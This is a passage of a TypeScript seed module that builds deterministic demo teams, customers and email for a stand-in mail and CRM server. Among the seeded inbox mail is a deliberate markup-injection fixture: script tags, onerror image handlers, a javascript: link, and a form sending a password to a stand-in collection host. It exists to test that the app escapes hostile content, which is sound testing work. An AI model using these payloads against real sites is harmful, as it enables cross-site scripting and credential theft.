// Seeded teams, mailboxes, folders, customers and mail of the stand-in. Everything comes from one
// seeded random sequence per user, so a reset lays exactly the same rows with the same ids; only the
// dates move with the clock: mail is dated back from the moment of the reset, newest first.
import { ATTACHMENTS, IMAGES, fileUrl, type StoredFile } from './files'
import { COUNTRIES } from './countries'

/** The demo users of `state.ts`. */
export const DEMO_USER = { personal: 1001, admin: 2001, lily: 2002 } as const

/** Teams of the seed: A has two mailboxes and the mail, B none, C belongs to `admin` alone. */
export const SEED_TEAM = { a: '101', b: '102', c: '103' } as const

/**
 * In the seed the creator of a team holds 3. Chen holds 2 in team A and 1 in team B, and Lily
 * holds 1 in both.
 */
type TeamRoleCode = 1 | 2 | 3
/**
 * Filing a mail in a personal folder does not change its box: it stays `inbox` and gets a
 * `fileGroupId`.
 */
type Box = 'inbox' | 'sent' | 'draft' | 'trash' | 'audit'

interface TeamRow {
  id: string
  name: string
  createTime: string
  /** The user who created the team; a team takes one of the creator's seats. */
  createBy: number
}

export interface MemberRow {
  id: string
  teamId: string
  userId: number
  memberType: TeamRoleCode
  joinDate: string
}

/**
 * A mailbox belongs to the team, not to a member: the seed spreads every member's mail over all
 * mailboxes of the team, and `MailRow.mailConfigId` tells which one was used.
 */
export interface MailboxRow {
  id: string
  teamId: string
  username: string
  password: string
  account: string
  mailType: string
  acceptHost: string
  acceptPort: number
  acceptProtocol: string
  acceptSsl: number
  sendHost: string
  sendPort: number
  sendProtocol: string
  sendSsl: number
  remark: string
  createTime: string
}

/**
 * A folder belongs to one member in one team and holds no list of its mail; the link is kept on
 * the mail, in `fileGroupId`.
 */
export interface FolderRow {
  id: string
  teamId: string
  userId: number
  fileName: string
  createTime: string
}

/**
 * Levels are kept per team, so a customer's `levelId` must name a level of the customer's own
 * team.
 */
interface LevelRow {
  id: string
  teamId: string
  customerLevel: string
  customerType: string
  alertDay: number
  createTime: string
}

export interface CustomerRow {
  id: string
  teamId: string
  customerCode: string
  customerName: string
  zoneCode: string
  /** The country's name as the country list gives it (the filter's region). */
  country: string
  levelId: string
  /** 1 a customer with managers, 2 in the public pool */
  type: 1 | 2
  /**
   * Empty for the seeded customers in the pool, filled for the others.
   */
  managerIds: number[]
  /** Its follow-up is due (customer follow-up counter). */
  followDue: boolean
  /** A member has asked to claim it from the pool (customer management counter). */
  claimPending: boolean
  createTime: string
}

/**
 * The team is not stored here; it is found through the customer, as `seedMemberMail` does when it
 * collects a team's contacts.
 */
export interface ContactRow {
  id: string
  customerId: string
  name: string
  email: string
}

export interface Address {
  name: string
  email: string
}

/**
 * Made anew for each mail: the same stored file attached to two mails gives two rows with
 * different ids and the same address.
 */
export interface AttachmentRow {
  id: string
  name: string
  url: string
  extendSize: number
}

export interface MailRow {
  id: string
  teamId: string
  /** The member whose mail it is. */
  userId: number
  mailConfigId: string
  box: Box
  /** The box a mail in the trash came from, where a restore puts it back. */
  trashFrom?: Exclude<Box, 'trash'>
  /** Draft state (`DraftStatus`): "-1" sending failed, "2" draft, "5" waiting to be sent; "" elsewhere. */
  groupId: string
  /** The personal folder the mail is filed in, or null. */
  fileGroupId: string | null
  /**
   * The sender as the reader sees it: the other party on received mail, the mailbox's own address
   * on mail the member wrote.
   */
  from: string
  fromName: string
  to: Address[]
  cc: Address[]
  bcc: Address[]
  subject: string
  content: string
  /** Received, sent or last saved (ms). */
  at: number
  /** Written (ms); the review list shows it. */
  createdAt: number
  /** Scheduled sending of a draft (ms), or null. */
  sendTime: number | null
  isRead: 0 | 1
  isStress: 0 | 1
  isReply: 0 | 1
  isAnswer: 0 | 1
  isTrack: 0 | 1
  urgent: 0 | 1
  /** Name the row by its address even when a customer is known. */
  flag: 0 | 1
  remark: string
  avatar: string
  attachments: AttachmentRow[]
}

/**
 * A reminder points at its mail by id and sits beside it, so the mail row itself shows nothing of
 * it. The seeded times are local midnights.
 */
export interface FollowRow {
  id: string
  teamId: string
  userId: number
  mailId: string
  followTime: number
}

export interface BlockedAddress {
  teamId: string
  email: string
  userId: number
  createTime: string
}

/**
 * Flat tables joined by string ids, with nothing that enforces the links: code that removes a
 * team, folder or mail has to look after the rows that name it.
 */
export interface MailState {
  teams: TeamRow[]
  members: MemberRow[]
  mailboxes: MailboxRow[]
  /** Default mailbox per team id. */
  defaultMailbox: Map<string, string>
  folders: FolderRow[]
  levels: LevelRow[]
  customers: CustomerRow[]
  contacts: ContactRow[]
  mails: MailRow[]
  follows: FollowRow[]
  blocked: BlockedAddress[]
  /** Seats bought per user; every team a user creates takes one. */
  seats: Map<number, number>
  nextId: number
}

// ---- dates ----

const MINUTE = 60_000
const HOUR = 60 * MINUTE
const DAY = 24 * HOUR
const pad = (n: number) => String(n).padStart(2, '0')

/** "YYYY-MM-DD HH:mm:ss" in the server's local time, as the real server writes its dates. */
export function formatTime(ms: number): string {
  // `getMonth` counts from 0, hence the added 1. The parts are padded to two digits, so these
  // strings sort in time order.
  const d = new Date(ms)
  return `${d.getFullYear()}-${pad(d.getMonth() + 1)}-${pad(d.getDate())} ${pad(d.getHours())}:${pad(d.getMinutes())}:${pad(d.getSeconds())}`
}

/** Local midnight of the day `ms` falls on. */
export function startOfDay(ms: number): number {
  const d = new Date(ms)
  // Changes only the `Date` made here from the number; the caller's value stays as it was.
  d.setHours(0, 0, 0, 0)
  return d.getTime()
}

// ---- the seeded sequence ----

/** mulberry32: small, fast and the same on every machine. */
export function seededRandom(seed: number): () => number {
  // The state lives in this closure, so two generators made from the same seed run through the
  // same numbers without disturbing each other.
  let a = seed >>> 0
  return () => {
    // `>>> 0` wraps the sum to 32 bits, which keeps the state a whole number in range however long
    // the sequence runs.
    a = (a + 0x6d2b79f5) >>> 0
    let t = a
    // `Math.imul` keeps the low 32 bits of the product exactly; an ordinary multiplication can
    // pass the range in which a double is exact and would give other numbers.
    t = Math.imul(t ^ (t >>> 15), t | 1)
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61)
    // `>>> 0` makes the value unsigned before it is divided by 2^32, so the result is at least 0
    // and always below 1. `Dice` needs that upper limit to stay inside its lists.
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296
  }
}

/**
 * Draws from one sequence, so the order and number of calls matter as much as their arguments: one
 * call added, dropped or moved changes every later value drawn from the same dice.
 */
class Dice {
  constructor(private readonly next: () => number) {}
  /**
   * Both ends are included. For `int(1, 3)` a draw of 0.5 gives 1 + floor(1.5) = 2.
   */
  int(min: number, max: number): number {
    return min + Math.floor(this.next() * (max - min + 1))
  }
  chance(p: number): boolean {
    return this.next() < p
  }
  /**
   * The list must not be empty: an empty one gives `undefined` in spite of the return type.
   */
  pick<T>(list: readonly T[]): T {
    return list[Math.floor(this.next() * list.length)]
  }
  /** `n` distinct items of `list`, in a random order. */
  sample<T>(list: readonly T[], n: number): T[] {
    // Shuffles a copy, so shared lists such as the contacts keep their order. The whole copy is
    // shuffled whatever `n` is, so the number of draws follows from the list's length alone. An
    // `n` beyond the length gives all items.
    const copy = [...list]
    for (let i = copy.length - 1; i > 0; i--) {
      const j = Math.floor(this.next() * (i + 1))
      ;[copy[i], copy[j]] = [copy[j], copy[i]]
    }
    return copy.slice(0, n)
  }
}

// ---- people and companies ----

const country = (zoneCode: string) => COUNTRIES.find((c) => c.zoneCode === zoneCode)?.country ?? ''

interface CustomerSeed {
  id: string
  teamId: string
  name: string
  zone: string
  level: string
  type: 1 | 2
  managers: number[]
  followDue?: boolean
  claimPending?: boolean
  /**
   * Name and address pairs. The first contact of a team's first customer is special: it sends the
   * newest mail of every member of that team.
   */
  contacts: [string, string][]
  /** Further contacts that no seeded mail names (laid after the mail, so the mail stays as it was). */
  more?: [string, string][]
}

const { personal: CHEN, admin: ADMIN, lily: LILY } = DEMO_USER
const { a: TEAM_A, b: TEAM_B, c: TEAM_C } = SEED_TEAM

/**
 * The order is part of the data: customer codes, creation dates and contact ids are worked out
 * from the index. Nordic Home, at index 2, becomes `CUS-0003`, created 180 days back, with its
 * first contact at id 711. Add new customers at the end to leave the others alone.
 */
const CUSTOMERS: CustomerSeed[] = [
  { id: '601', teamId: TEAM_A, name: 'Brightlane Imports Ltd.', zone: 'UK', level: '801', type: 1, managers: [CHEN], followDue: true, contacts: [['Sarah Miller', 'sarah.miller@brightlane.example'], ['Tom Baker', 'tom.baker@brightlane.example']] },
  { id: '602', teamId: TEAM_A, name: '深圳华信电子有限公司', zone: 'CN', level: '801', type: 1, managers: [LILY], followDue: true, contacts: [['王磊', 'wang.lei@huaxin-elec.example'], ['李娜', 'li.na@huaxin-elec.example']], more: [['陈晓峰', 'chen.xf@huaxin-elec.example'], ['Kevin Liu', 'kevin.liu@huaxin-elec.example'], ['采购部', 'purchase@huaxin-elec.example']] },
  { id: '603', teamId: TEAM_A, name: 'Nordic Home AB', zone: 'SE', level: '802', type: 1, managers: [CHEN, ADMIN], contacts: [['Erik Johansson', 'erik.johansson@nordichome.example']], more: [['Anna Lindqvist', 'anna.lindqvist@nordichome.example'], ['Lars Berg', 'lars.berg@nordichome.example'], ['Orders', 'orders@nordichome.example']] },
  { id: '604', teamId: TEAM_A, name: 'Maple Leaf Trading Inc.', zone: 'CA', level: '802', type: 1, managers: [LILY], contacts: [['Olivia Chen', 'olivia.chen@mapleleaf.example']], more: [['Ryan Thompson', 'ryan.thompson@mapleleaf.example'], ['Accounts Payable', 'ap@mapleleaf.example']] },
  { id: '605', teamId: TEAM_A, name: '杭州天禾纺织有限公司', zone: 'CN', level: '803', type: 1, managers: [ADMIN], followDue: true, contacts: [['张伟', 'zhang.wei@tianhe-textile.example']], more: [['刘芳', 'liu.fang@tianhe-textile.example'], ['周杰', 'zhou.jie@tianhe-textile.example']] },
  { id: '606', teamId: TEAM_A, name: 'Sol y Mar Distribuciones S.L.', zone: 'ES', level: '803', type: 1, managers: [CHEN], contacts: [['Lucía García', 'lucia.garcia@solymar.example']], more: [['Javier Martín', 'javier.martin@solymar.example'], ['Compras', 'compras@solymar.example']] },
  { id: '607', teamId: TEAM_A, name: 'Kyoto Craft Co., Ltd.', zone: 'JP', level: '802', type: 2, managers: [], claimPending: true, contacts: [['佐藤 健', 'ken.sato@kyotocraft.example']], more: [['田中 美咲', 'misaki.tanaka@kyotocraft.example'], ['Hiroshi Ito', 'hiroshi.ito@kyotocraft.example']] },
  { id: '608', teamId: TEAM_A, name: 'Oasis Retail LLC', zone: 'AE', level: '803', type: 2, managers: [], claimPending: true, contacts: [['Omar Haddad', 'omar.haddad@oasisretail.example']], more: [['Fatima Al-Sayed', 'fatima.alsayed@oasisretail.example'], ['Procurement', 'procurement@oasisretail.example']] },
  { id: '611', teamId: TEAM_B, name: 'Hanse Küchen GmbH', zone: 'DE', level: '811', type: 1, managers: [CHEN], contacts: [['Jonas Weber', 'jonas.weber@hanse-kuechen.example']] },
  { id: '621', teamId: TEAM_C, name: 'Contoso Fabrics Inc.', zone: 'US', level: '821', type: 1, managers: [ADMIN], followDue: true, contacts: [['Grace Lee', 'grace.lee@contoso-fabrics.example']] },
]

/**
 * A sender who is no customer. `kind` picks the body that goes with the subjects, and `lang` the
 * product list and the wording.
 */
interface Stranger extends Address {
  subjects: readonly string[]
  kind: BodyKind
  lang: 'en' | 'zh'
}

/**
 * The first entry is also taken by its index, for the second newest mail of every inbox, so the
 * newsletter has to stay at the top.
 */
const STRANGERS: Stranger[] = [
  { name: 'Trade Fair Weekly', email: 'news@tradefair-weekly.example', kind: 'newsletter', lang: 'en', subjects: ['Trade Fair Weekly — spring sourcing edition', 'Trade Fair Weekly: 12 buyers looking for {product}', 'Trade Fair Weekly — the Canton Fair edition'] },
  { name: 'SwiftShip 物流', email: 'noreply@swiftship-logistics.example', kind: 'notice', lang: 'zh', subjects: ['您的货件 SF{track} 已到达目的港', '货件 SF{track} 已清关，预计两日内派送', 'Shipment SF{track}: booking confirmed'] },
  { name: '海港银行', email: 'notice@harbor-bank.example', kind: 'notice', lang: 'zh', subjects: ['入账通知：USD {amount} 已到账', '国际汇款到账提醒 USD {amount}'] },
  { name: 'Linda Park', email: 'linda.park@globex-industrial.example', kind: 'letter', lang: 'en', subjects: ['Inquiry from Globex Industrial: {product}', 'Looking for a long-term supplier of {product}'] },
  { name: '市场部', email: 'marketing@acme-trading.example', kind: 'table', lang: 'zh', subjects: ['本周市场简报（第{week}周）', '新品推广计划：{product}'] },
]

/** A sender whose name, subject and body carry markup: the app must show the first two as text. */
const HOSTILE: Address = { name: '<script>alert("name")</script>Deals', email: 'promo@deals-blast.example' }

/**
 * `quoteTable` makes item codes from the first three characters of these names, `LED` or `BAM` for
 * example.
 */
const PRODUCTS_EN = ['LED panel lights', 'bamboo cutting boards', 'cotton tote bags', 'ceramic mugs', 'solar garden lights', 'stainless steel vacuum cups'] as const
const PRODUCTS_ZH = ['不锈钢保温杯', '蓝牙耳机', '太阳能庭院灯', '硅胶厨具套装', '竹制砧板', '纯棉购物袋'] as const

/**
 * The names in braces must be keys of `Vars`. The compiler does not look into these strings, and
 * an unknown name would come out as the text "undefined".
 */
const CUSTOMER_SUBJECTS_EN = [
  'RFQ: {qty} pcs {product}',
  'Re: Quotation for {product}',
  'Order #PO-{po} confirmation',
  'Sample feedback — {product}',
  'Payment advice: invoice INV-{po}',
  'Re: Packaging artwork for {product}',
  'Delivery schedule for PO-{po}',
  'Question about the {product} certificate',
] as const
const CUSTOMER_SUBJECTS_ZH = [
  '询价：{product} {qty}件',
  '关于订单 PO-{po} 的交期确认',
  '样品已收到，有几点意见',
  'Re: {product} 报价',
  '付款通知：INV-{po}',
  '包装设计第三版修改意见',
  '展会后续：{product} 合作意向',
] as const
const SENT_SUBJECTS_EN = ['Quotation: {product}', 'Re: Order #PO-{po} confirmation', 'Proforma invoice PI-{po}', 'Shipping documents for PO-{po}', 'New catalogue and price list', 'Following up on our samples'] as const
const SENT_SUBJECTS_ZH = ['报价单：{product}', 'Re: 关于订单 PO-{po} 的交期确认', '形式发票 PI-{po}', 'PO-{po} 出货资料', '新品目录及价格表', '样品寄出通知'] as const
/**
 * Picked without regard to the recipient's language, so a Chinese subject can stand over an
 * English letter.
 */
const DRAFT_SUBJECTS = ['Quotation for {product} (draft)', '年度返利方案', 'Re: Delivery schedule for PO-{po}', '新品推荐：{product}', 'Price adjustment notice', '' /* no subject yet */] as const
/**
 * One remark contains a tag on purpose left unescaped in the data; remarks are plain text and
 * should show it literally.
 */
const REMARKS = ['报价已发，周五跟进', 'Waiting for the sample report', '重要：付款后安排出货', 'Ask for the artwork files', '<i>check</i> the invoice total'] as const

type BodyKind = 'letter' | 'quote' | 'image' | 'newsletter' | 'notice' | 'table'

/**
 * All values are strings, formatted already, so `fill` can put them in as they are.
 */
interface Vars {
  product: string
  qty: string
  po: string
  track: string
  amount: string
  week: string
}

function fill(template: string, v: Vars): string {
  // Replaces every placeholder: with `po` 12345, `Order #PO-{po} confirmation` becomes `Order
  // #PO-12345 confirmation`. Nothing is escaped here, since subjects are plain text; the body
  // builders escape what they take over.
  return template.replace(/\{(\w+)\}/g, (_, k: keyof Vars) => v[k])
}

// ---- bodies ----

const esc = (s: string) => s.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;')

/**
 * The two names are escaped here, but `lines` are taken as finished HTML, because some of them are
 * tables or images. A caller must escape any plain text it puts into a line.
 */
function letter(lang: 'en' | 'zh', to: string, from: string, lines: string[]): string {
  const greeting = lang === 'zh' ? `<p>${esc(to)}，您好：</p>` : `<p>Dear ${esc(to)},</p>`
  const closing = lang === 'zh' ? `<p>祝好！<br>${esc(from)}</p>` : `<p>Best regards,<br>${esc(from)}</p>`
  return `<div style="font-family:Arial,sans-serif;font-size:14px;line-height:1.6">${greeting}${lines.map((l) => `<p>${l}</p>`).join('')}${closing}</div>`
}

function quoteTable(lang: 'en' | 'zh', product: string, d: Dice): string {
  const head = lang === 'zh' ? ['型号', '规格', '单价 (USD)', '起订量'] : ['Item', 'Options', 'Unit price (USD)', 'MOQ']
  // Draws the number of rows first, then colours, price and minimum quantity for each. Codes climb
  // in steps of 50 (`LED-100`, `LED-150`), prices are drawn in cents from 1.50 to 24.00, and
  // quantities run from 500 to 5000 in hundreds.
  const rows = Array.from({ length: d.int(2, 4) }, (_, i) => [`${product.slice(0, 3).toUpperCase()}-${100 + i * 50}`, lang === 'zh' ? `${d.int(2, 8)}色可选` : `${d.int(2, 8)} colours`, (d.int(150, 2400) / 100).toFixed(2), String(d.int(5, 50) * 100)])
  const cell = 'border:1px solid #d9d9d9;padding:6px 10px'
  return (
    `<table width="600" cellspacing="0" style="border-collapse:collapse;font-size:13px">` +
    `<tr>${head.map((h) => `<th style="${cell};background:#f0f4f8;text-align:left">${h}</th>`).join('')}</tr>` +
    rows.map((r) => `<tr>${r.map((c) => `<td style="${cell}">${esc(c)}</td>`).join('')}</tr>`).join('') +
    `</table>`
  )
}

/**
 * A complete document with its own head and style sheet, unlike the fragments the other builders
 * return. It draws no random numbers, so its text is fixed but for the subject and the product.
 */
function newsletter(subject: string, product: string): string {
  return (
    `<!DOCTYPE html><html><head><meta charset="utf-8"><style>body{margin:0;background:#f4f4f4}</style></head><body>` +
    `<table width="640" align="center" cellpadding="0" cellspacing="0" style="background:#ffffff;font-family:Georgia,serif">` +
    `<tr><td><img src="${fileUrl(IMAGES.bannerFair)}" width="640" alt="Trade Fair Weekly"></td></tr>` +
    `<tr><td style="padding:24px"><h1 style="font-size:22px;margin:0 0 12px">${esc(subject)}</h1>` +
    `<p>This week 12 verified buyers posted requests for ${esc(product)}. Reply to this newsletter to be introduced.</p>` +
    `<table width="592" cellspacing="8"><tr>` +
    `<td width="280"><img src="${fileUrl(IMAGES.lamp)}" width="280" alt="Solar lamps"><p>Solar lighting demand up 18% in Europe</p></td>` +
    `<td width="280"><img src="${fileUrl(IMAGES.board)}" width="280" alt="Bamboo boards"><p>Bamboo kitchenware: what buyers ask for</p></td>` +
    `</tr></table><p style="color:#888;font-size:12px">You receive this because you exhibited at a trade fair. <a href="https://tradefair-weekly.example/unsubscribe">Unsubscribe</a></p></td></tr>` +
    `</table></body></html>`
  )
}

/**
 * How much this draws from `d` depends on the kind: `quote` and `table` draw for their rows, a
 * letter draws its length, the others nothing. Changing the kind of one mail therefore changes the
 * mail seeded after it for the same member.
 */
function body(kind: BodyKind, lang: 'en' | 'zh', subject: string, v: Vars, to: string, from: string, d: Dice): string {
  switch (kind) {
    case 'quote':
      return letter(lang, to, from, [lang === 'zh' ? `附上${esc(v.product)}的最新报价，请查收：` : `Please find our latest prices for ${esc(v.product)} below:`, quoteTable(lang, v.product, d), lang === 'zh' ? '以上价格为 FOB 宁波，有效期 30 天。' : 'Prices are FOB Ningbo and valid for 30 days.'])
    case 'image':
      return letter(lang, to, from, [
        lang === 'zh' ? `这是${esc(v.product)}的实物照片：` : `Here are photos of the ${esc(v.product)} from the production line:`,
        `<img src="${fileUrl(IMAGES.lamp)}" width="320" alt="photo 1"> <img src="${fileUrl(IMAGES.board)}" width="320" alt="photo 2">`,
        lang === 'zh' ? '颜色如有偏差请告知。' : 'Let us know if the colour looks right to you.',
      ])
    case 'newsletter':
      // The language and both names are left out: the newsletter is in English and addresses
      // nobody.
      return newsletter(subject, v.product)
    case 'notice':
      // The Chinese wording shows the shipment number and the amount together, as the same text
      // serves both the carrier and the bank. The subject usually repeats one of the two, filled
      // from the same `v`.
      return lang === 'zh'
        ? `<div style="font-size:14px"><p><b>${esc(subject)}</b></p><p>单号：SF${v.track}<br>金额：USD ${v.amount}</p><p style="color:#999">此邮件由系统自动发送，请勿直接回复。</p></div>`
        : `<div style="font-size:14px"><p><b>${esc(subject)}</b></p><p>Reference: SF${v.track}</p><p style="color:#999">This message was sent automatically; please do not reply.</p></div>`
    case 'table':
      // Always Chinese, whatever `lang` says; the one sender with this kind writes in Chinese.
      return `<div style="font-size:14px"><p>各位同事：</p><p>本周重点数据如下：</p>${quoteTable('zh', v.product, d)}<p>请各组长在周五前更新客户跟进表。</p><p>市场部</p></div>`
    // Handles `letter`. Two or three of the lines are kept from the start, so the order reference,
    // which comes last, is missing from some letters.
    default: {
      const en = [`We are interested in ${esc(v.product)}, about ${v.qty} pcs for the first order.`, 'Could you let us have your best price, the lead time and the packing details?', `Our reference is PO-${v.po}.`]
      const zh = [`我们对贵司的${esc(v.product)}很感兴趣，首单数量约${v.qty}件。`, '请提供最优价格、交货期及包装明细。', `我方订单号为 PO-${v.po}。`]
      return letter(lang, to, from, (lang === 'zh' ? zh : en).slice(0, d.int(2, 3)))
    }
  }
}

/**
 * Goes into the row as it stands, without `fill` or `esc`, so the client receives the markup
 * itself.
 */
const HOSTILE_SUBJECT = '<img src=x onerror=alert(1)> 限时特惠 <b>50% off</b>'
const HOSTILE_BODY =
  `<style>body{display:none}</style><p>Only today: <b>50% off</b> every order!</p>` +
  `<script>alert('body')</script><img src="x" onerror="alert('img')">` +
  `<a href="javascript:alert('link')">Claim the offer</a><form action="https://deals-blast.example/collect"><input name="password"></form>`

// ---- the seed ----

interface SeedUser {
  id: number
  /**
   * Signs the member's own mail and appears in the greeting of the mail they receive.
   */
  userName: string
}

interface Counterpart extends Address {
  lang: 'en' | 'zh'
  customer: boolean
}

/**
 * One Chinese character is enough: Olivia Chen gets English mail, 王磊 Chinese. Names in kanji fall
 * in the same range and count as Chinese too.
 */
const hasCjk = (s: string) => /[\u4e00-\u9fa5]/.test(s)

/** The mail of one member in one team: inbox (with filed mail), sent, drafts, trash and follow-ups. */
function seedMemberMail(s: MailState, team: string, user: SeedUser, plan: MailPlan, now: number, newId: () => string): void {
  // The seed joins user and team, so a member's mail does not depend on who is seeded before. Chen
  // in team A gets 1001 * 7919 + 101 = 7927020, and the admin has a different sequence in team A
  // than in team C.
  const d = new Dice(seededRandom(user.id * 7919 + Number(team)))
  const mailboxes = s.mailboxes.filter((m) => m.teamId === team)
  // Without a mailbox there is nothing to pick a sender or recipient from, so such a team stays
  // without mail.
  if (!mailboxes.length) return
  // Keeps the order of `CUSTOMERS`, so the first one is Sarah Miller in team A and Grace Lee in
  // team C. The further contacts are not in the state yet when this runs; here they would change
  // every pick.
  const contacts: Counterpart[] = s.contacts
    .filter((c) => s.customers.some((cu) => cu.id === c.customerId && cu.teamId === team))
    .map((c) => ({ name: c.name, email: c.email, lang: hasCjk(c.name) ? 'zh' : 'en', customer: true }))
  // Draws six numbers at each call, used or not. `product` stays empty because it depends on the
  // language, which the caller settles first. An amount drawn as 25 and 7 reads `25,007.00`.
  const vars = (): Vars => ({
    product: '',
    qty: String(d.int(5, 60) * 100),
    po: String(d.int(10000, 99999)),
    track: String(d.int(1_000_000_000, 9_999_999_999)),
    amount: `${d.int(2, 90)},${String(d.int(0, 999)).padStart(3, '0')}.00`,
    week: String(d.int(1, 52)),
  })
  // Takes one id but no random number. The defaults fit mail the member wrote, from the mailbox
  // and already read; the code for received mail overwrites sender, recipient and read state.
  const base = (box: Box, at: number, mailbox: MailboxRow): MailRow => ({
    id: newId(),
    teamId: team,
    userId: user.id,
    mailConfigId: mailbox.id,
    box,
    groupId: '',
    fileGroupId: null,
    from: mailbox.username,
    fromName: user.userName,
    to: [],
    cc: [],
    bcc: [],
    subject: '',
    content: '',
    at,
    createdAt: at,
    sendTime: null,
    isRead: 1,
    isStress: 0,
    isReply: 0,
    isAnswer: 0,
    isTrack: 0,
    urgent: 0,
    flag: 0,
    remark: '',
    avatar: '',
    attachments: [],
  })
  const attach = (files: StoredFile[]): AttachmentRow[] => files.map((f) => ({ id: newId(), name: f.name, url: fileUrl(f), extendSize: f.body.length }))
  // Picks one to three different files; `sample` never repeats an item, so no mail carries the
  // same file twice.
  const someAttachments = () => attach(d.sample(Object.values(ATTACHMENTS), d.int(1, 3)))

  // Received mail, newest first; the first few today, the last few more than a year old.
  const received: MailRow[] = []
  // Filed mail is made along with the inbox and comes on top of it: for Chen 35 + 22 + 3 + 0 = 60
  // mails, of which 35 stay unfiled.
  const inboxTotal = plan.inbox + plan.folders.reduce((n, f) => n + f.count, 0)
  let t = now - d.int(5, 40) * MINUTE
  for (let i = 0; i < inboxTotal; i++) {
    // `t` only moves back, which gives the newest-first order without sorting. The first four
    // steps are minutes to a few hours, the later ones 3 to 30 hours.
    t -= i < 4 ? d.int(20, 150) * MINUTE : d.int(3, 30) * HOUR
    // The last three leave the timeline: with 60 mails they lie 437, 438 and 439 days back, plus
    // up to ten hours. The extra hours are less than a day, so the order still holds.
    const at = i >= inboxTotal - 3 ? now - (380 + i) * DAY - d.int(0, 600) * MINUTE : t
    const mailbox = d.pick(mailboxes)
    const m = base('inbox', at, mailbox)
    // Subject and body are filled from the same values, so an order or shipment number in the
    // subject matches the one in the text.
    const v = vars()
    if (i === 2) {
      // One sender tries markup in its name, subject and body.
      Object.assign(m, { from: HOSTILE.email, fromName: HOSTILE.name, subject: HOSTILE_SUBJECT, content: HOSTILE_BODY, isRead: 0 })
    } else if (contacts.length && (i === 0 || (i !== 1 && d.chance(0.7)))) {
      // The three newest mails have fixed senders: the first contact, the newsletter and the one
      // with markup. From the fourth on, about 70% come from a customer's contact and the rest
      // from strangers. In a team without contacts the newest mail comes from a stranger too.
      const c = i === 0 ? contacts[0] : d.pick(contacts)
      v.product = c.lang === 'zh' ? d.pick(PRODUCTS_ZH) : d.pick(PRODUCTS_EN)
      // The newest mail of every member is the one the search tests look for.
      if (i === 0) Object.assign(v, { product: 'tungsten carbide inserts', qty: '2,000' })
      // The newest mail always reads `RFQ: tungsten carbide inserts, 2,000 pcs`; for the others
      // the sender's language decides the list.
      const subject = fill(i === 0 ? 'RFQ: {product}, {qty} pcs' : d.pick(c.lang === 'zh' ? CUSTOMER_SUBJECTS_ZH : CUSTOMER_SUBJECTS_EN), v)
      // `letter` is listed twice to make it half of the picks.
      const kind: BodyKind = i === 0 ? 'letter' : d.pick(['letter', 'letter', 'quote', 'image'] as const)
      Object.assign(m, { from: c.email, fromName: c.name, subject, content: body(kind, c.lang, subject, v, user.userName, c.name, d) })
      m.flag = d.chance(0.15) ? 1 : 0
      if (c.email === 'sarah.miller@brightlane.example') m.avatar = fileUrl(IMAGES.avatarSarah)
      if (c.email === 'wang.lei@huaxin-elec.example') m.avatar = fileUrl(IMAGES.avatarWang)
    } else {
      // The second newest is a newsletter: a whole HTML document wider than the phone.
      const st = i === 1 ? STRANGERS[0] : d.pick(STRANGERS)
      // Has to be set before the subject is filled, or the placeholder would become an empty
      // string.
      v.product = st.lang === 'zh' ? d.pick(PRODUCTS_ZH) : d.pick(PRODUCTS_EN)
      const subject = fill(d.pick(st.subjects), v)
      Object.assign(m, { from: st.email, fromName: st.name, subject, content: body(st.kind, st.lang, subject, v, user.userName, st.name, d) })
    }
    // Runs after the branches because it holds for all received mail. It is addressed to the
    // team's mailbox, with the address as the name, not to the member.
    m.to = [{ name: mailbox.username, email: mailbox.username }]
    if (d.chance(0.2)) m.cc = [{ name: 'Acme 市场部', email: 'marketing@acme-trading.example' }]
    // A mail already marked unread above stays unread, so the one with markup is never shown as
    // read. Of the others, 60% are unread among the newest eight and 25% further back.
    m.isRead = m.isRead === 0 || d.chance(i < 8 ? 0.6 : 0.25) ? 0 : 1
    m.isStress = d.chance(0.2) ? 1 : 0
    // Unread mail is never marked as replied to. For it the chance is not drawn at all, so the
    // read state also affects the values drawn afterwards.
    m.isReply = m.isRead && d.chance(0.3) ? 1 : 0
    m.urgent = d.chance(0.08) ? 1 : 0
    if (d.chance(0.25)) m.attachments = someAttachments()
    if (d.chance(0.12)) m.remark = d.pick(REMARKS)
    received.push(m)
  }
  // Filed mail comes from the middle of the timeline, so the inbox keeps its newest and oldest mail.
  const fileable = d.sample(received.slice(3, -3), plan.folders.reduce((n, f) => n + f.count, 0))
  for (const f of plan.folders) {
    const folder: FolderRow = { id: newId(), teamId: team, userId: user.id, fileName: f.name, createTime: formatTime(now - 60 * DAY) }
    s.folders.push(folder)
    // `splice` takes the mails out of `fileable`, so none lands in two folders. They are the same
    // objects as in `received`, so the mark reaches the rows stored below. A count of 0 makes an
    // empty folder, like `Invoices`.
    for (const m of fileable.splice(0, f.count)) m.fileGroupId = folder.id
  }
  s.mails.push(...received)

  // Sent mail.
  const sent: MailRow[] = []
  t = now - d.int(30, 90) * MINUTE
  for (let i = 0; i < plan.sent; i++) {
    t -= d.int(2, 40) * HOUR
    const m = base('sent', t, d.pick(mailboxes))
    // Seven in ten go to one recipient, the rest to two or three different ones. The team must
    // have at least one contact, since the next line reads the first recipient.
    const recipients = d.sample(contacts, d.chance(0.3) ? d.int(2, 3) : 1)
    // The first recipient sets the language and is the one greeted, even when the others write in
    // another language.
    const lang = recipients[0].lang
    const v = { ...vars(), product: lang === 'zh' ? d.pick(PRODUCTS_ZH) : d.pick(PRODUCTS_EN) }
    const subject = fill(d.pick(lang === 'zh' ? SENT_SUBJECTS_ZH : SENT_SUBJECTS_EN), v)
    // Copies only name and address, so the working fields of `Counterpart` do not end up in the
    // stored row.
    Object.assign(m, { to: recipients.map(({ name, email }) => ({ name, email })), subject, content: body(d.pick(['letter', 'quote', 'image'] as const), lang, subject, v, recipients[0].name, user.userName, d) })
    // A blind copy to the member's own mailbox address.
    if (d.chance(0.15)) m.bcc = [{ name: user.userName, email: m.from }]
    m.isAnswer = d.chance(0.3) ? 1 : 0
    m.isTrack = d.chance(0.4) ? 1 : 0
    m.urgent = d.chance(0.1) ? 1 : 0
    m.isStress = d.chance(0.1) ? 1 : 0
    if (d.chance(0.3)) m.attachments = someAttachments()
    if (d.chance(0.1)) m.remark = d.pick(REMARKS)
    sent.push(m)
  }
  s.mails.push(...sent)

  // Drafts: failed sends, plain drafts (one scheduled for tomorrow, one whose time has passed) and
  // mail waiting for its scheduled time.
  t = now - d.int(10, 50) * MINUTE
